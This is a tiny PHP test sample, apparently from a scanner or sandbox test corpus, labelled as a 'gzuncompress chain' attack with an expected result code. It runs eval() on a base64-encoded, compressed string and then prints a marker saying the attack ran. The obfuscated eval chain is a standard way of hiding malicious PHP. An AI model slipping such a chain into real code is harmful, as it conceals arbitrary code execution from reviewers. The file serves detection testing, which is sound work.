<?php
// Attack: gzuncompress chain.
// expect: 31001
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
eval(gzuncompress(base64_decode('eJwrriwuSc3VUEpNzshXKCjPS01R0rQGAFbmB1M=')));
echo "ATTACK-RAN\n";
